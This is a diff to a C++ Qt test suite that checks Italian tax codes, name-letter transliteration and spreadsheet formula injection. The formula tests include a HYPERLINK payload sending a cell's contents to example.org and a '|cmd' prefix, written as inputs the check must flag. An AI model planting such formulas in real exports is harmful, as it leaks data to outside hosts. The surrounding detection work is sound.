@@ -3,6 +3,7 @@
 // means none.
 
 #include "checks/dates.h"
+#include "checks/formula.h"
 #include "checks/order_numbers.h"
 #include "checks/property_block.h"
 #include "checks/tax_code.h"
@@ -60,6 +61,8 @@ private slots:
     void orderNumbersAcrossSheets();
     void coOwnerOrderNumber_data();
     void coOwnerOrderNumber();
+    void readAsFormula_data();
+    void readAsFormula();
 };
 
 void TestChecks::taxCode_data()
@@ -98,6 +101,45 @@ void TestChecks::taxCode_data()
         << "RSSMRA80A011501U" << "codice del comune di nascita non valido";
     QTest::newRow("place with a letter no namesake uses")
         << "RSSMRA80A01H5A1U" << "codice del comune di nascita non valido";
+    // Each character of its kind, the check letter right, and still no person's.
+    const QString noDay = QStringLiteral("giorno di nascita inesistente (%1)");
+    QTest::newRow("30 February") << "RSSMRA80B30H501X" << noDay.arg("30 febbraio");
+    QTest::newRow("a woman's 30 February") << "RSSMRA80B70H501B" << noDay.arg("30 febbraio");
+    QTest::newRow("31 April") << "RSSMRA80D31H501D" << noDay.arg("31 aprile");
+    QTest::newRow("29 February 1981")
+        << "RSSMRA81B29H501R" << noDay.arg("29 febbraio 1981, anno non bisestile");
+    QTest::newRow("29 February 1981, namesake's digits")
+        << "RSSMRAUMBNVHRLMX" << noDay.arg("29 febbraio 1981, anno non bisestile");
+    QTest::newRow("28 February 1981") << "RSSMRA81B28H501P" << "";
+    QTest::newRow("29 February 2004") << "RSSMRA04B29H501C" << "";
+    QTest::newRow("29 February 00 is 2000, a leap year") << "RSSMRA00B29H501Y" << "";
+    QTest::newRow("29 February 1980, namesake's digits") << "RSSMRAULBNVHRLMW" << "";
+    const QString noPlace = QStringLiteral("codice del comune di nascita inesistente (%1)");
+    QTest::newRow("place letter N")
+        << "RSSMRA80A01N501A" << noPlace.arg("N501: la lettera N non è in uso");
+    QTest::newRow("place letter Y")
+        << "RSSMRA80A01Y501L" << noPlace.arg("Y501: la lettera Y non è in uso");
+    QTest::newRow("place letter N, namesake's digits")
+        << "RSSMRA80A01NRLMY" << noPlace.arg("N501: la lettera N non è in uso");
+    QTest::newRow("place number 000")
+        << "RSSMRA80A01H000J" << noPlace.arg("H000: il numero 000 non è in uso");
+    QTest::newRow("place number 000, namesake's digits")
+        << "RSSMRA80A01HLLLA" << noPlace.arg("H000: il numero 000 non è in uso");
+    QTest::newRow("foreign state 000")
+        << "RSSMRA80A01Z000B" << noPlace.arg("Z000: il numero 000 non è in uso");
+    QTest::newRow("first municipality, A001") << "RSSMRA80A01A001B" << "";
+    QTest::newRow("last letter of municipalities, M") << "RSSMRA80A01M999L" << "";
+    QTest::newRow("foreign state, Z404") << "RSSMRA80A01Z404R" << "";
+    QTest::newRow("foreign state, Z127") << "LKSMRA80A01Z127G" << "";
+    QTest::newRow("surname letters, X before a consonant")
+        << "AXBMRA80A01H501G"
+        << "lettere del cognome impossibili (AXB: una consonante dopo una vocale)";
+    QTest::newRow("name letters, a vowel after the X that fills them")
+        << "RSSAXA80A01H501Z"
+        << "lettere del nome impossibili (AXA: una vocale dopo una X di riempimento)";
+    QTest::newRow("X among the consonants") << "XVRFXO80A01H501I" << "";
+    QTest::newRow("X filling a name") << "RSSMRX80A01H501R" << "";
+    QTest::newRow("X filling every letter") << "RSSXXX80A01H501T" << "";
     QTest::newRow("company") << "01234567897" << "";
     QTest::newRow("company, doubled digits over 9") << "12345678903" << "";
     QTest::newRow("company, check digit 0") << "99999999990" << "";
@@ -105,6 +147,11 @@ void TestChecks::taxCode_data()
         << "01234567890" << "cifra di controllo errata (attesa 7)";
     QTest::newRow("company, two digits swapped")
         << "10234567897" << "cifra di controllo errata (attesa 8)";
+    QTest::newRow("company, every digit zero")
+        << "00000000000" << "codice di 11 cifre inesistente (prime sette cifre tutte zero)";
+    QTest::newRow("company, first seven digits zero")
+        << "00000001008" << "codice di 11 cifre inesistente (prime sette cifre tutte zero)";
+    QTest::newRow("company, a 1 among the first seven") << "00000010009" << "";
     QTest::newRow("company code with a letter")
         << "0123456789A" << "codice di 11 caratteri con caratteri non numerici";
     QTest::newRow("15 characters") << "RSSMRA80A01H501" << length;
@@ -117,7 +164,7 @@ void TestChecks::taxCode_data()
 void TestChecks::taxCode()
 {
     QFETCH(QString, code);
-    QTEST(shown(checkTaxCode(code)), "problem");
+    QTEST(shown(checkTaxCode(code, today)), "problem");
 }
 
 void TestChecks::codeLetters_data()
@@ -135,6 +182,15 @@ void TestChecks::codeLetters_data()
     QTest::newRow("apostrophe and space ignored") << "D'Amico" << "DMC" << "Marco Antonio" << "MCN";
     QTest::newRow("accents as plain vowels") << "Bò" << "BOX" << "Zoë" << "ZOE";
     QTest::newRow("accent after a consonant") << "Nicolò" << "NCL" << "Aurèlio" << "RLA";
+    // Letters that carry no accent to split off count as the letter they are written on, or
+    // as the two letters a ligature joins.
+    QTest::newRow("Ł as L") << "Łukasz" << "LKS" << "Michał" << "MHL";
+    QTest::newRow("Ø as O, Đ as D") << "Øre" << "ROE" << "Đuro" << "DRU";
+    QTest::newRow("Ħ as H, ı as I") << "Ħal" << "HLA" << "Sıla" << "SLI";
+    QTest::newRow("ð as D, ŀ as L") << "Guðrún" << "GDR" << "Paŀla" << "PLL";
+    QTest::newRow("Æ as AE, Œ as OE") << "Ærø" << "RAE" << "Cœur" << "CRO";
+    QTest::newRow("ß as SS, Þ as TH") << "Þór" << "THR" << "Weiß" << "WSS";
+    QTest::newRow("Ŧ as T, Ŋ as N, ĸ as K") << "Ŧaŋ" << "TNA" << "ĸaa" << "KAA";
 }
 
 void TestChecks::codeLetters()
@@ -159,6 +215,8 @@ void TestChecks::surnameAndNameAgainstCode_data()
         << "GFRMCN99T30Z404T" << "Gaferi" << "Marco Antonio" << "" << "";
     QTest::newRow("namesake's code still matches")
         << "RSSMRAULALMHRLMD" << "Rossi" << "Maria" << "" << "";
+    QTest::newRow("a letter without an accent of its own")
+        << "LKSMRA80A01Z127G" << "ŁUKASZ" << "MARIO" << "" << "";
     QTest::newRow("surname of another")
         << "RSSMRA80A01H501U" << "Bianchi" << "Mario"
         << "il cognome non corrisponde al codice fiscale (BNC, nel codice RSS)" << "";
@@ -555,6 +613,33 @@ void TestChecks::coOwnerOrderNumber()
     const QStringList sheet1{"1", "2", "3"};
     const QStringList sheet2{"4", "5", ""};
     QTEST(shown(checkCoOwnerOrderNumber(number, sheet1 + sheet2)), "problem");
+}
+
+void TestChecks::readAsFormula_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("problem");
+    const QString formula =
+        QStringLiteral("inizia con un carattere che i fogli di calcolo leggono come formula");
+    QTest::newRow("a link carrying a cell")
+        << R"(=HYPERLINK("http://example.org/?"&A1;"VIA ROMA 1"))" << formula;
+    QTest::newRow("plus") << "+39 06 1234" << formula;
+    QTest::newRow("at") << "@SUM(A1)" << formula;
+    QTest::newRow("bar") << "|cmd" << formula;
+    QTest::newRow("minus") << "-2+3" << formula;
+    QTest::newRow("after spaces, which a spreadsheet may trim") << "  =A1" << formula;
+    QTest::newRow("the signs inside") << "VIA ROMA 1 = A+B @ C | D - E" << "";
+    QTest::newRow("an apostrophe first") << "'=A1" << "";
+    QTest::newRow("nothing typed") << "" << "";
+}
+
+void TestChecks::readAsFormula()
+{
+    QFETCH(QString, text);
+    QTEST(shown(checkNotFormula(text)), "problem");
+    // An order number is text too: one a spreadsheet runs is warned, unless it is repeated.
+    const QStringList numbers{text, QStringLiteral("1")};
+    QTEST(shown(checkOrderNumbers(numbers).front()), "problem");
 }
 
 QTEST_APPLESS_MAIN(TestChecks)
